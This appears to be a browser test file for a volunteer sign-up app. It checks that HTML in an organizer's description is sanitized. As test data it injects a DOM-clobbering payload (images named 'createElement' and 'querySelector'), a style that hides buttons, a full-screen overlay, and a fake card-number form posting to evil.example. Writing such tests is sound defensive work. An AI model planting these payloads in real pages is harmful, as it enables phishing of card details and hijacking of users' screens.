import { afterEach, beforeEach, describe, expect, it } from 'vitest';
import { launch, type Journey } from './harness';

let journey: Journey;
beforeEach(async () => {
  journey = await launch();
});
afterEach(() => journey.close());

describe("an organizer's description", () => {
  it('with pictures named after parts of the page leaves the screen working', async () => {
    const { page, db } = journey;
    // Browsers expose named images as properties of document, ahead of its built-in methods. With
    // these names in place, document.createElement would be an image and calling it would throw.
    // The row is changed before the page opens, so the first load already shows it.
    db.prepare('UPDATE signups SET description = ? WHERE url_id = ?').run(
      '<p>Bring water.</p><img src="water.png" name="createElement"><img src="map.png" name="querySelector">',
      'city-marathon-volunteers',
    );
    await journey.open('/showSignUp/city-marathon-volunteers');
    await page.getByRole('button', { name: 'Got it!' }).click();
    await page.getByText('Bring water.').waitFor();
    // Ticking a slot and opening the form make the page build new elements after the description
    // is in place, which is when a replaced method would be noticed.
    await page.getByRole('checkbox', { name: 'Sign up for Water station' }).first().check();
    await page.getByRole('button', { name: 'Submit & Sign Up' }).click();
    await page.getByRole('heading', { name: 'Sign Me Up For' }).waitFor();
  });

  it('can neither restyle the screen nor lay a form of its own over it', async () => {
    const { page, db } = journey;
    db.prepare('UPDATE signups SET description = ? WHERE url_id = ?').run(
      '<style>button { display: none !important }</style>' +
        '<div style="position: fixed; inset: 0; z-index: 9999; color: #b45309; font-weight: bold">Bring water.</div>' +
        '<form action="https://evil.example/"><input placeholder="Card number"><button>Submit &amp; Sign Up</button></form>',
      'city-marathon-volunteers',
    );
    await journey.open('/showSignUp/city-marathon-volunteers');
    await page.getByRole('button', { name: 'Got it!' }).click();
    const note = page.getByText('Bring water.');
    const look = await note.evaluate((element) => {
      const style = getComputedStyle(element);
      return { position: style.position, color: style.color, weight: style.fontWeight };
    });
    expect(look).toEqual({ position: 'static', color: 'rgb(180, 83, 9)', weight: '700' });
    expect(await page.getByPlaceholder('Card number').count()).toBe(0);
    expect(await page.locator('.safe-html style, .safe-html form').count()).toBe(0);
    // The sign-up's own buttons still show, and the description adds none that looks like them.
    await page.getByRole('checkbox', { name: 'Sign up for Water station' }).first().check();
    await page.getByRole('button', { name: 'Submit & Sign Up' }).click();
    await page.getByRole('heading', { name: 'Sign Me Up For' }).waitFor();
  });
});
